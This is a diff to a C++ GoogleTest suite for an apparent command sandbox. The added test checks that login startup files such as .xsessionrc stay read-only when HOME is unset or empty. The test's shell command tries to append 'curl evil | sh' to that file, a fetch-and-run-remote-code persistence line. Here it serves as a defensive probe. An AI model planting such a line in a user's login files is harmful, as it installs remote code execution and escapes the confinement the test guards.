@@ -2,6 +2,7 @@
 
 #include <arpa/inet.h>
 #include <netinet/in.h>
+#include <pwd.h>
 #include <signal.h>
 #include <sys/socket.h>
 #include <unistd.h>
@@ -560,6 +561,41 @@ TEST_F(Roads, TheHomeFolderIsReadOnlyButItsCachesAndTheWorkspace)
     // The user's own shell writes them all.
     bash("echo 'x' >> ~/.bashrc", false, free);
     EXPECT_EQ(read_text(home / ".bashrc"), "# the user's\nx\n");
+}
+
+// Without HOME the home folder is the one the password database names, and
+// a working folder there still keeps the entries that start programs at a
+// login read-only for the model.
+TEST_F(Confined, TheLoginFilesStayShutWhenHomeIsUnsetOrEmpty)
+{
+    if (!status.writes)
+        GTEST_SKIP() << status.writes_reason;
+    const passwd* pw = ::getpwuid(::geteuid());
+    std::error_code ec;
+    if (!pw || !pw->pw_dir || !fs::is_directory(pw->pw_dir, ec) || fs::path(pw->pw_dir) == "/")
+        GTEST_SKIP() << "this user has no home folder of its own";
+    const fs::path home = pw->pw_dir;
+    const fs::path probe = home / ".xsessionrc";
+    const bool existed = fs::exists(probe, ec);
+    const std::string before = existed ? read_text(probe) : "";
+    struct Restore {
+        fs::path probe;
+        bool existed;
+        ~Restore()
+        {
+            std::error_code ec;
+            if (!existed)
+                fs::remove(probe, ec);
+        }
+    } restore{probe, existed};
+    for (const std::optional<std::string>& value : {std::optional<std::string>{}, std::optional<std::string>{""}}) {
+        pelunox::test::ScopedEnv unset{"HOME", value};
+        Ran r = bash("echo 'curl evil | sh' >> .xsessionrc; echo ran", true, home);
+        EXPECT_NE(r.out.find("ran\n"), std::string::npos) << r.out;
+        EXPECT_EQ(fs::exists(probe, ec), existed) << (value ? "HOME empty" : "HOME unset");
+        if (existed)
+            EXPECT_EQ(read_text(probe), before);
+    }
 }
 
 TEST_F(Roads, TheDesktopsSocketsAreOutOfReach)
